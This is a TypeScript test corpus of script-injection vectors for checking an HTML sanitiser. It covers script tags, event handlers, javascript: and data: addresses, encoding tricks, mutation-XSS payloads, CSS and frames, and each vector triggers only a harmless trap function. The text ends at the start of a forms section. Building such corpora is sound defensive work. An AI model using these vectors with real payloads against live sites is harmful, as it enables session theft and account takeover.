/**
 * Script-injection vectors for the hostile-input suites: markup the portal
 * could send as an article body, an itinerary or any other HTML fragment.
 *
 * Each vector calls the trap `__xss(<id>)` if it ever runs. Vectors that run
 * in a nested document call `top.__xss(<id>)`, and those whose nested document
 * has an opaque origin (data: addresses, sandboxed frames) post the message
 * "__xss:<id>" to the top window instead; the test pages turn both into a
 * trap call. Clobbering vectors run nothing: they claim a name on `document`
 * or `window`, which the tests check directly.
 *
 * `raw` says what the vector does in Chromium when it is put on a page
 * without any sanitising (the browser test checks every claim, so that the
 * trap is shown to work and the corpus to be live):
 * - "runs": on insertion, with no user action;
 * - "tap": once its element is tapped, hovered or focused (one that an
 *   autofocus reaches first may run without it);
 * - "clobbers": it shadows the name in `clobbers`;
 * - "elsewhere": it targets other engines (old IE, old Firefox, Netscape) or
 *   a behaviour Chromium has dropped; kept because the sanitiser must remove
 *   it all the same;
 * - "inert": the raw form is harmless here, but a sanitiser that decodes,
 *   unwraps or re-serialises it could make it live (the mutation vectors
 *   marked so broke sanitisers whose output was parsed a second time).
 */

export type Family =
  | 'script-tag'
  | 'event-handler'
  | 'address-scheme'
  | 'encoding'
  | 'mutation'
  | 'css'
  | 'frame'
  | 'form'
  | 'meta-base'
  | 'clobbering';

export type RawBehaviour = 'runs' | 'tap' | 'clobbers' | 'elsewhere' | 'inert';

export interface Vector {
  id: number;
  family: Family;
  raw: RawBehaviour;
  html: string;
  /** For "clobbers": `document.<name>` or `window.<name>`. */
  clobbers?: string;
}

/** What a vector template gets: the calls to write into it for its id. */
interface Calls {
  id: number;
  /** `__xss(id)`: a call in the document the vector is put into. */
  call: string;
  /** `top.__xss(id)`: a call from a nested same-origin document. */
  top: string;
  /** `top.postMessage('__xss:id','*')`: from a nested document of another origin. */
  post: string;
}

type Make = (c: Calls) => string;

/** Every character as a decimal character reference (with or without the semicolon). */
function decimalRefs(text: string, semicolon = true): string {
  return [...text].map((ch) => `&#${ch.codePointAt(0)}${semicolon ? ';' : ''}`).join('');
}

/** Every character as a hexadecimal character reference. */
function hexRefs(text: string, semicolon = true): string {
  return [...text].map((ch) => `&#x${ch.codePointAt(0)!.toString(16)}${semicolon ? ';' : ''}`).join('');
}

/** `String.fromCharCode(...)` for the text. */
function charCodes(text: string): string {
  return `String.fromCharCode(${[...text].map((ch) => ch.charCodeAt(0)).join(',')})`;
}

/** Every character of an identifier as a JavaScript `\uXXXX` escape. */
function jsEscapes(text: string): string {
  return [...text].map((ch) => `\\u${ch.charCodeAt(0).toString(16).padStart(4, '0')}`).join('');
}

const b64 = (text: string): string => btoa(text);

/** A picture that loads at once (a 1×1 GIF). */
const GIF = 'data:image/gif;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw==';

const table: Array<[Family, RawBehaviour, Make, string?]> = [
  // --- script elements and their disguises ---
  ['script-tag', 'runs', (c) => `<script>${c.call}</script>`],
  ['script-tag', 'runs', (c) => `<SCRIPT>${c.call}</SCRIPT>`],
  ['script-tag', 'runs', (c) => `<ScRiPt type="text/javascript">${c.call}</sCrIpT>`],
  ['script-tag', 'runs', (c) => `<script type="module">${c.call}</script>`],
  ['script-tag', 'runs', (c) => `<script src="data:text/javascript,${c.call}"></script>`],
  ['script-tag', 'runs', (c) => `<script/src="data:,${c.call}"></script>`],
  ['script-tag', 'runs', (c) => `<script\n>${c.call}//</script\n>`],
  ['script-tag', 'runs', (c) => `<script language="javascript">\u2028${c.call}</script>`],
  ['script-tag', 'runs', (c) => `<script for="window" event="onload">${c.call}</script>`],
  ['script-tag', 'runs', (c) => `<script>setTimeout('${c.call}')</script>`],
  ['script-tag', 'runs', (c) => `<script>eval(atob('${b64(c.call)}'))</script>`],
  ['script-tag', 'runs', (c) => `<script>Function('${c.call}')()</script>`],
  ['script-tag', 'runs', (c) => `<svg><script>${c.call}</script></svg>`],
  ['script-tag', 'runs', (c) => `<svg><script href="data:,${c.call}"></script></svg>`],
  ['script-tag', 'runs', (c) => `<svg><script xlink:href="data:,${c.call}"></script></svg>`],
  ['script-tag', 'runs', (c) => `<svg><foreignObject><script>${c.call}</script></foreignObject></svg>`],
  ['script-tag', 'runs', (c) => `<img """><script>${c.call}</script>">`],
  ['script-tag', 'runs', (c) => `<p>新闻<script>/*</p>*/${c.call}</script>`],
  ['script-tag', 'inert', (c) => `<scr<script>ipt>${c.call}</scr</script>ipt>`],
  ['script-tag', 'inert', (c) => `<math><script>${c.call}</script></math>`],
  ['script-tag', 'elsewhere', (c) => `<scr\u0000ipt>${c.call}</scr\u0000ipt>`],
  [
    'script-tag',
    'elsewhere',
    (c) => `<xml id="x${c.id}"><x><c><![CDATA[<img src=x onerror=${c.call}>]]></c></x></xml>`,
  ],
  ['script-tag', 'elsewhere', (c) => `<layer src="data:text/html,<script>${c.post}</script>"></layer>`],
  ['script-tag', 'elsewhere', (c) => `<applet code="javascript:${c.call}"></applet>`],
  ['script-tag', 'elsewhere', (c) => `<link rel="import" href="data:text/html,<script>${c.post}</script>">`],
  ['script-tag', 'runs', (c) => `<image src=x onerror=${c.call}>`],
  ['script-tag', 'runs', (c) => `<body onload=${c.call}>`],
  ['script-tag', 'runs', (c) => `<body onpageshow=${c.call}>`],
  ['script-tag', 'tap', (c) => `<html onmouseover=${c.call}>`],

  // --- event-handler attributes ---
  ['event-handler', 'runs', (c) => `<img src=x onerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img src="x" onerror="${c.call}">`],
  ['event-handler', 'runs', (c) => `<img src='x' onerror='${c.call}'>`],
  ['event-handler', 'runs', (c) => `<IMG SRC=x ONERROR=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img/src="x"/onerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img src=x\nonerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img src=x\tonerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img src=x\fonerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img src=x onerror  =  "${c.call}">`],
  ['event-handler', 'runs', (c) => `<img src onerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img src="${GIF}" onload=${c.call}>`],
  ['event-handler', 'runs', (c) => `<img srcset=",,," src=x onerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<picture><source srcset=x><img src=x onerror=${c.call}></picture>`],
  ['event-handler', 'runs', (c) => `<img src="x:${c.call}" onerror="eval(src)">`],
  ['event-handler', 'runs', (c) => `<img src=x alt="${c.call}" onerror="eval(alt)">`],
  ['event-handler', 'runs', (c) => `<img src=x title="${c.call}" onerror="eval(this.title)">`],
  ['event-handler', 'runs', (c) => `<video src=x onerror=${c.call}></video>`],
  ['event-handler', 'runs', (c) => `<video><source src=x onerror=${c.call}></video>`],
  ['event-handler', 'runs', (c) => `<audio src=x onerror=${c.call}></audio>`],
  ['event-handler', 'runs', (c) => `<audio src=x onloadstart=${c.call}></audio>`],
  ['event-handler', 'runs', (c) => `<input type=image src=x onerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<svg onload=${c.call}>`],
  ['event-handler', 'runs', (c) => `<svg/onload=${c.call}>`],
  ['event-handler', 'runs', (c) => `<svg><image href=x onerror=${c.call} /></svg>`],
  ['event-handler', 'runs', (c) => `<svg><image xlink:href=x onerror=${c.call} /></svg>`],
  ['event-handler', 'runs', (c) => `<svg><animate onbegin=${c.call} attributeName=x dur=1s /></svg>`],
  ['event-handler', 'runs', (c) => `<svg><set onbegin=${c.call} attributeName=x to=1 /></svg>`],
  ['event-handler', 'runs', (c) => `<svg><animate onend=${c.call} attributeName=x dur=1ms /></svg>`],
  ['event-handler', 'runs', (c) => `<details open ontoggle=${c.call}><summary>详情</summary></details>`],
  ['event-handler', 'runs', (c) => `<iframe onload=${c.call}></iframe>`],
  ['event-handler', 'runs', (c) => `<style onload=${c.call}></style>`],
  ['event-handler', 'runs', (c) => `<link rel=stylesheet href="data:text/css," onload=${c.call}>`],
  ['event-handler', 'runs', (c) => `<link rel=stylesheet href=x onerror=${c.call}>`],
  ['event-handler', 'runs', (c) => `<object data=x onerror=${c.call}></object>`],
  ['event-handler', 'elsewhere', (c) => `<marquee onstart=${c.call}>滚动</marquee>`],
  ['event-handler', 'tap', (c) => `<div onmouseover=${c.call}>悬停</div>`],
  ['event-handler', 'tap', (c) => `<div onpointerover=${c.call}>悬停</div>`],
  ['event-handler', 'tap', (c) => `<div onpointerenter=${c.call}>悬停</div>`],
  ['event-handler', 'tap', (c) => `<p onmousedown=${c.call}>按下</p>`],
  ['event-handler', 'tap', (c) => `<span ontouchstart=${c.call}>触摸</span>`],
  ['event-handler', 'tap', (c) => `<b onclick=${c.call}>点击</b>`],
  ['event-handler', 'tap', (c) => `<button onclick=${c.call}>按钮</button>`],
  ['event-handler', 'tap', (c) => `<a href="https://ok.example/" onclick=${c.call}>链接</a>`],
  ['event-handler', 'tap', (c) => `<input autofocus onfocus=${c.call}>`],
  ['event-handler', 'tap', (c) => `<select autofocus onfocus=${c.call}></select>`],
  ['event-handler', 'tap', (c) => `<textarea autofocus onfocus=${c.call}></textarea>`],
  ['event-handler', 'tap', (c) => `<keygen autofocus onfocus=${c.call}>`],
  ['event-handler', 'tap', (c) => `<div contenteditable onfocus=${c.call}>编辑</div>`],
  ['event-handler', 'tap', (c) => `<div tabindex=0 onfocusin=${c.call}>焦点</div>`],
  ['event-handler', 'tap', (c) => `<xss-tag onmouseover=${c.call}>自定义</xss-tag>`],
  ['event-handler', 'tap', (c) => `<input type=hidden onclick=${c.call}>`],
  ['event-handler', 'tap', (c) => `<svg onmouseover=${c.call}><rect width=40 height=40 /></svg>`],
  ['event-handler', 'tap', (c) => `<table><tr><td onclick=${c.call}>表格</td></tr></table>`],
  ['event-handler', 'tap', (c) => `<img src="${GIF}" onmouseover="${c.call}" alt="图片">`],
  ['event-handler', 'runs', (c) => `<frameset onload=${c.call}></frameset>`],
  ['event-handler', 'elsewhere', (c) => `<isindex type=image src=x onerror=${c.call}>`],
  ['event-handler', 'elsewhere', (c) => `<img src=x on\u0000error=${c.call}>`],
  ['event-handler', 'elsewhere', (c) => `<br size="&{${c.call}}">`],
  [
    'event-handler',
    'elsewhere',
    (c) => `<svg><set attributeName=onmouseover to=${c.call} /><rect width=40 height=40 /></svg>`,
  ],

  // --- address schemes on links, frames and loaders ---
  ['address-scheme', 'tap', (c) => `<a href="javascript:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href=javascript:${c.call}>链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="JaVaScRiPt:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href=" javascript:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="\u0001javascript:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="java\tscript:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="java\nscript:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="java\rscript:${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="javascript:void(${c.call})">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="javascript://%0a${c.call}">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="javascript:%5f%5fxss(${c.id})">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="javascript:'<img src=x onerror=${c.top}>'">链接</a>`],
  ['address-scheme', 'tap', (c) => `<a href="data:text/html,<script>${c.post}</script>">链接</a>`],
  [
    'address-scheme',
    'tap',
    (c) => `<a href="data:text/html;base64,${b64(`<script>${c.post}</script>`)}">链接</a>`,
  ],
  [
    'address-scheme',
    'tap',
    (c) =>
      `<map name="m${c.id}"><area shape=rect coords="0,0,40,40" href="javascript:${c.call}"></map><img usemap="#m${c.id}" src="${GIF}" width=40 height=40>`,
  ],
  [
    'address-scheme',
    'tap',
    (c) => `<svg><a href="javascript:${c.call}"><rect width=40 height=40 /></a></svg>`,
  ],
  [
    'address-scheme',
    'tap',
    (c) => `<svg><a xlink:href="javascript:${c.call}"><text x=5 y=20>链接</text></a></svg>`,
  ],
  [
    'address-scheme',
    'tap',
    (c) =>
      `<svg><a><animate attributeName=href values="javascript:${c.call}" /><rect width=40 height=40 /></a></svg>`,
  ],
  [
    'address-scheme',
    'elsewhere',
    (c) =>
      `<svg><animate href="#a${c.id}" attributeName=href to="javascript:${c.call}" /><a id="a${c.id}"><rect width=40 height=40 /></a></svg>`,
  ],
  ['address-scheme', 'runs', (c) => `<iframe src="javascript:${c.top}"></iframe>`],
  ['address-scheme', 'runs', (c) => `<iframe src="JaVaScRiPt:${c.top}"></iframe>`],
  ['address-scheme', 'runs', (c) => `<iframe src=" javascript:${c.top}"></iframe>`],
  ['address-scheme', 'runs', (c) => `<iframe src="javascript:'<img src=x onerror=${c.top}>'"></iframe>`],
  ['address-scheme', 'runs', (c) => `<iframe src="data:text/html,<script>${c.post}</script>"></iframe>`],
  [
    'address-scheme',
    'runs',
    (c) =>
      `<iframe src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>"></iframe>`,
  ],
  [
    'address-scheme',
    'inert',
    (c) =>
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>">`,
  ],
  ['address-scheme', 'inert', (c) => `<a href="%6Aavascript:${c.call}">链接</a>`],
  ['address-scheme', 'inert', (c) => `<a xlink:href="javascript:${c.call}">链接</a>`],
  ['address-scheme', 'elsewhere', (c) => `<a href="vbscript:${c.call}">链接</a>`],
  ['address-scheme', 'elsewhere', (c) => `<a href="livescript:${c.call}">链接</a>`],
  ['address-scheme', 'elsewhere', (c) => `<img src="javascript:${c.call}">`],
  ['address-scheme', 'elsewhere', (c) => `<img dynsrc="javascript:${c.call}">`],
  ['address-scheme', 'elsewhere', (c) => `<img lowsrc="javascript:${c.call}">`],
  ['address-scheme', 'elsewhere', (c) => `<input type=image src="javascript:${c.call}">`],
  ['address-scheme', 'elsewhere', (c) => `<video poster="javascript:${c.call}"></video>`],
  ['address-scheme', 'elsewhere', (c) => `<bgsound src="javascript:${c.call}">`],
  [
    'address-scheme',
    'elsewhere',
    (c) => `<table background="javascript:${c.call}"><tr><td>表</td></tr></table>`,
  ],
  ['address-scheme', 'elsewhere', (c) => `<math href="javascript:${c.call}">数学</math>`],
  [
    'address-scheme',
    'elsewhere',
    (c) => `<math><maction actiontype=statusline xlink:href="javascript:${c.call}">数学</maction></math>`,
  ],
  [
    'address-scheme',
    'elsewhere',
    (c) =>
      `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="u" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${c.call}"/></svg>`)}#u" /></svg>`,
  ],
  ['address-scheme', 'elsewhere', (c) => `<iframe src="vbscript:${c.call}"></iframe>`],

  // --- entity, percent, escape and other encodings ---
  ['encoding', 'runs', (c) => `<img src=x onerror="${decimalRefs('__xss')}(${c.id})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="${hexRefs(c.call)}">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="${decimalRefs(c.call, false)}">`],
  ['encoding', 'runs', (c) => `<img src=x onerror=${hexRefs('__xss', false)}(${c.id})>`],
  ['encoding', 'runs', (c) => `<img src=x onerror="${jsEscapes('__xss')}(${c.id})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="\\u{5f}\\u{5f}xss(${c.id})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="window['\\x5f\\x5fxss'](${c.id})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="eval(atob('${b64(c.call)}'))">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="eval(${charCodes(c.call)})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="top['__x'+'ss'](${c.id})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="[${c.id}].map(__xss)">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="__xss\`${c.id}\`">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="window.onerror=__xss;throw ${c.id}">`],
  ['encoding', 'runs', (c) => `<script>onerror=__xss;throw ${c.id}</script>`],
  ['encoding', 'runs', (c) => `<img src=x onerror="with(top)__xss(${c.id})">`],
  ['encoding', 'runs', (c) => `<img src=x onerror="location='javascript:%5f%5fxss(${c.id})'">`],
  ['encoding', 'runs', (c) => `<img id="${b64(c.call)}" src=x onerror="eval(atob(id))">`],
  ['encoding', 'runs', (c) => `<img src="x\u0000" onerror=${c.call}>`],
  ['encoding', 'runs', (c) => `<img src=x onerror=${c.call}&#x20;>`],
  ['encoding', 'runs', (c) => `<iframe srcdoc="&lt;img src=x onerror=${c.top}&gt;"></iframe>`],
  ['encoding', 'runs', (c) => `<iframe srcdoc="${decimalRefs(`<script>${c.top}</script>`)}"></iframe>`],
  ['encoding', 'tap', (c) => `<a href="${decimalRefs('javascript:')}${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="${hexRefs('javascript:')}${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="${hexRefs('javascript:', false)}${c.call}">链接</a>`],
  [
    'encoding',
    'tap',
    (c) =>
      `<a href="${[...'javascript:'].map((ch) => `&#${String(ch.charCodeAt(0)).padStart(7, '0')}`).join('')}${c.call}">链接</a>`,
  ],
  ['encoding', 'tap', (c) => `<a href="${decimalRefs(`javascript:${c.call}`, false)}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript&colon;${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript&#58;${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript&#x3a;${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript&#0000058${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="java&#9;script:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="java&#x0A;script:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="ja&#x0D;vascript:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javas&Tab;cript:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javas&NewLine;cript:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="&#1;javascript:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="&#x20;&#x0C;javascript:${c.call}">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript:${hexRefs('__xss')}(${c.id})">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript:${jsEscapes('__xss')}(${c.id})">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript:eval('\\x5f\\x5fxss(${c.id})')">链接</a>`],
  ['encoding', 'tap', (c) => `<a href="javascript:eval(atob('${b64(c.call)}'))">链接</a>`],
  ['encoding', 'inert', (c) => `<a href="&#x26;#106;avascript:${c.call}">链接</a>`],
  ['encoding', 'inert', (c) => `&lt;img src=x onerror=${c.call}&gt;`],
  ['encoding', 'inert', (c) => `&lt;script&gt;${c.call}&lt;/script&gt;`],
  ['encoding', 'inert', (c) => `&amp;lt;img src=x onerror=${c.call}&amp;gt;`],
  ['encoding', 'inert', (c) => `%3Cimg%20src%3Dx%20onerror%3D${c.call}%3E`],
  ['encoding', 'inert', (c) => `\\x3cimg src=x onerror=${c.call}\\x3e`],
  ['encoding', 'inert', (c) => `＜img src=x onerror=${c.call}＞`],
  ['encoding', 'inert', (c) => `<p title="&quot;&gt;&lt;img src=x onerror=${c.call}&gt;">标题</p>`],
  ['encoding', 'elsewhere', (c) => `+ADw-script+AD4-${c.call}+ADw-/script+AD4-`],
  ['encoding', 'elsewhere', (c) => `<meta charset="UTF-7">+ADw-img src=x onerror=${c.call}+AD4-`],

  // --- mutation and namespace confusion ---
  ['mutation', 'runs', (c) => `<svg><style><img src=x onerror=${c.call}></style></svg>`],
  ['mutation', 'runs', (c) => `<math><style><img src=x onerror=${c.call}></style></math>`],
  ['mutation', 'runs', (c) => `<svg></p><style><a id="</style><img src=1 onerror=${c.call}>"></svg>`],
  [
    'mutation',
    'inert',
    (c) =>
      `<math><mtext><table><mglyph><style><img src=x onerror=${c.call}></style></mglyph></table></mtext></math>`,
  ],
  [
    'mutation',
    'inert',
    (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c.call}>`,
  ],
  [
    'mutation',
    'inert',
    (c) =>
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${c.call}>"></style></mtext></svg></mglyph></h1></mtext></math>`,
  ],
  [
    'mutation',
    'runs',
    (c) => `<noscript><p title="</noscript><img src=x onerror=${c.call}>"></p></noscript>`,
  ],
  ['mutation', 'runs', (c) => `<noscript><style></noscript><img src=x onerror=${c.call}></style></noscript>`],
  [
    'mutation',
    'runs',
    (c) => `<textarea><p title="</textarea><img src=x onerror=${c.call}>"></p></textarea>`,
  ],
  ['mutation', 'runs', (c) => `<title><p title="</title><img src=x onerror=${c.call}>"></p></title>`],
  ['mutation', 'runs', (c) => `<style><p title="</style><img src=x onerror=${c.call}>"></p></style>`],
  ['mutation', 'runs', (c) => `<xmp><p title="</xmp><img src=x onerror=${c.call}>"></p></xmp>`],
  ['mutation', 'runs', (c) => `<iframe><p title="</iframe><img src=x onerror=${c.call}>"></p></iframe>`],
  ['mutation', 'runs', (c) => `<noembed><p title="</noembed><img src=x onerror=${c.call}>"></p></noembed>`],
  [
    'mutation',
    'runs',
    (c) => `<noframes><p title="</noframes><img src=x onerror=${c.call}>"></p></noframes>`,
  ],
  ['mutation', 'runs', (c) => `<svg><foreignObject><img src=x onerror=${c.call}></foreignObject></svg>`],
  ['mutation', 'runs', (c) => `<svg><desc><img src=x onerror=${c.call}></desc></svg>`],
  ['mutation', 'runs', (c) => `<svg><title><img src=x onerror=${c.call}></title></svg>`],
  [
    'mutation',
    'runs',
    (c) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${c.call}></annotation-xml></math>`,
  ],
  ['mutation', 'runs', (c) => `<math><mi><img src=x onerror=${c.call}></mi></math>`],
  ['mutation', 'runs', (c) => `<svg><iframe><img src=x onerror=${c.call}></iframe></svg>`],
  ['mutation', 'runs', (c) => `<svg><p><img src=x onerror=${c.call}></p></svg>`],
  ['mutation', 'runs', (c) => `<svg><font color=red><img src=x onerror=${c.call}></font></svg>`],
  ['mutation', 'runs', (c) => `<table><img src=x onerror=${c.call}></table>`],
  ['mutation', 'runs', (c) => `<div><![CDATA[><img src=x onerror=${c.call}>]]></div>`],
  ['mutation', 'runs', (c) => `<!--><img src=x onerror=${c.call}>-->`],
  ['mutation', 'runs', (c) => `<!-- --!><img src=x onerror=${c.call}>-->`],
  ['mutation', 'runs', (c) => `<!--<img src="--><img src=x onerror=${c.call}//">`],
  ['mutation', 'runs', (c) => `<?xml-stylesheet type="text/xsl"?><img src=x onerror=${c.call}>`],
  [
    'mutation',
    'inert',
    (c) =>
      `<svg><a><foreignObject><a><table><a></table><style><!--</style></svg><a id="-><img src onerror=${c.call}>">`,
  ],
  [
    'mutation',
    'inert',
    (c) =>
      `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${c.call}>">`,
  ],
  [
    'mutation',
    'runs',
    (c) => `<a href="https://ok.example/"><svg><style></a><img src=x onerror=${c.call}></style></svg></a>`,
  ],
  ['mutation', 'inert', (c) => `<svg><![CDATA[><img src=x onerror=${c.call}>]]></svg>`],
  ['mutation', 'inert', (c) => `<svg><style>&lt;img src=x onerror=${c.call}&gt;</style></svg>`],
  ['mutation', 'inert', (c) => `<template><img src=x onerror=${c.call}></template>`],
  ['mutation', 'inert', (c) => `<template><script>${c.call}</script></template>`],
  ['mutation', 'inert', (c) => `<textarea><img src=x onerror=${c.call}></textarea>`],
  ['mutation', 'inert', (c) => `<title><img src=x onerror=${c.call}></title>`],
  ['mutation', 'inert', (c) => `<style><img src=x onerror=${c.call}></style>`],
  ['mutation', 'inert', (c) => `<plaintext><img src=x onerror=${c.call}>`],
  ['mutation', 'inert', (c) => `<a title="</a><img src=x onerror=${c.call}>">标题</a>`],
  ['mutation', 'inert', (c) => `<p data-x="<img src=x onerror=${c.call}>">属性</p>`],
  ['mutation', 'inert', (c) => `<img alt="<img src=x onerror=${c.call}>" src="${GIF}">`],
  [
    'mutation',
    'runs',
    (c) =>
      `jaVasCript:/*-/*\`/*'/*"/**/(/* */oNcliCk=${c.call} )//%0D%0A//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=${c.call}//>\\x3e`,
  ],

  // --- CSS ---
  [
    'css',
    'runs',
    (c) =>
      `<style>@keyframes k${c.id}{}</style><div style="animation:k${c.id} 1ms" onanimationstart=${c.call}></div>`,
  ],
  [
    'css',
    'runs',
    (c) =>
      `<style>@keyframes e${c.id}{from{color:red}}</style><div style="animation-name:e${c.id};animation-duration:1ms" onanimationend=${c.call}>动画</div>`,
  ],
  [
    'css',
    'runs',
    (c) =>
      `<style>b.k${c.id}{animation:w${c.id} 1ms}@keyframes w${c.id}{}</style><b class="k${c.id}" onwebkitanimationstart=${c.call}>动画</b>`,
  ],
  [
    'css',
    'runs',
    (c) =>
      `<style>@keyframes i${c.id}{to{opacity:.9}}</style><i style="animation:i${c.id} 30ms infinite" onanimationiteration=${c.call}>动画</i>`,
  ],
  ['css', 'inert', (c) => `<p style="font-family:'</style><img src=x onerror=${c.call}>'">字体</p>`],
  [
    'css',
    'inert',
    (c) => `<div style="background:url(data:image/svg+xml,<svg onload=${c.call}>)">背景</div>`,
  ],
  ['css', 'elsewhere', (c) => `<div style="background:url('javascript:${c.call}')">背景</div>`],
  [
    'css',
    'elsewhere',
    (c) => `<div style="background-image:url(&quot;javascript:${c.call}&quot;)">背景</div>`,
  ],
  ['css', 'elsewhere', (c) => `<div style="background:u\\rl(javascript:${c.call})">背景</div>`],
  ['css', 'elsewhere', (c) => `<div style="list-style-image:url(javascript:${c.call})">列表</div>`],
  ['css', 'elsewhere', (c) => `<div style="width:expression(${c.call})">宽</div>`],
  ['css', 'elsewhere', (c) => `<div style="x:expr/**/ession(${c.call})">宽</div>`],
  ['css', 'elsewhere', (c) => `<div style="xss:\\65xpression(${c.call})">宽</div>`],
  ['css', 'elsewhere', (c) => `<div style="color:red;width:e&#x78;pression(${c.call})">宽</div>`],
  ['css', 'elsewhere', (c) => `<img src="${GIF}" style="x:expression(${c.call})">`],
  ['css', 'elsewhere', (c) => `<div style="behavior:url(#default#time2)" onbegin=${c.call}>行为</div>`],
  [
    'css',
    'elsewhere',
    (c) => `<div style="behavior:url(data:text/x-component,<script>${c.call}</script>)">行为</div>`,
  ],
  ['css', 'elsewhere', (c) => `<div style="-moz-binding:url(data:text/xml,<x>${c.call}</x>)">绑定</div>`],
  ['css', 'elsewhere', (c) => `<style>@import 'javascript:${c.call}';</style>`],
  ['css', 'elsewhere', (c) => `<style>@import url("data:text/css,*{x:expression(${c.call})}");</style>`],
  ['css', 'elsewhere', (c) => `<style>body{background:url("javascript:${c.call}")}</style>`],
  ['css', 'elsewhere', (c) => `<style>*{behavior:url(x.htc)}</style><b onbegin=${c.call}>行为</b>`],
  ['css', 'elsewhere', (c) => `<link rel=stylesheet href="javascript:${c.call}">`],
  [
    'css',
    'elsewhere',
    (c) => `<style>li{list-style-image:url("javascript:${c.call}")}</style><ul><li>项</li></ul>`,
  ],

  // --- frames, objects and embedded documents ---
  ['frame', 'runs', (c) => `<iframe srcdoc="<script>${c.top}</script>"></iframe>`],
  ['frame', 'runs', (c) => `<iframe srcdoc="<svg onload=${c.top}>"></iframe>`],
  ['frame', 'runs', (c) => `<iframe srcdoc="<img src=x onerror=${c.top}>" width=1 height=1></iframe>`],
  ['frame', 'runs', (c) => `<iframe sandbox="allow-scripts" srcdoc="<script>${c.post}</script>"></iframe>`],
  [
    'frame',
    'runs',
    (c) => `<iframe src="data:text/html;base64,${b64(`<script>${c.post}</script>`)}"></iframe>`,
  ],
  [
    'frame',
    'runs',
    (c) => `<iframe src="data:text/html,%3Cscript%3E${encodeURIComponent(c.post)}%3C/script%3E"></iframe>`,
  ],
  ['frame', 'runs', (c) => `<object data="data:text/html,<script>${c.post}</script>"></object>`],
  [
    'frame',
    'runs',
    (c) =>
      `<object type="text/html" data="data:text/html;base64,${b64(`<script>${c.post}</script>`)}"></object>`,
  ],
  [
    'frame',
    'runs',
    (c) =>
      `<object data="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>"></object>`,
  ],
  [
    'frame',
    'runs',
    (c) =>
      `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${c.post}"/>`)}">`,
  ],
  ['frame', 'runs', (c) => `<embed type="text/html" src="data:text/html,<script>${c.post}</script>">`],
  ['frame', 'runs', (c) => `<frameset><frame src="javascript:${c.top}"></frameset>`],
  ['frame', 'runs', (c) => `<frameset><frame src="data:text/html,<script>${c.post}</script>"></frameset>`],
  ['frame', 'elsewhere', (c) => `<object data="javascript:${c.top}"></object>`],
  ['frame', 'elsewhere', (c) => `<embed src="javascript:${c.top}">`],
  [
    'frame',
    'elsewhere',
    (c) =>
      `<object classid="clsid:D27CDB6E-AE6D-11cf-96B8-444553540000"><param name="movie" value="javascript:${c.call}"></object>`,
  ],
  ['frame', 'elsewhere', (c) => `<embed code="javascript:${c.call}" allowscriptaccess=always>`],
  ['frame', 'elsewhere', (c) => `<portal src="data:text/html,<script>${c.post}</script>"></portal>`],
  ['frame', 'inert', (c) => `<iframe srcdoc="<p>${c.call}</p>"></iframe>`],

  // --- forms and their controls ---
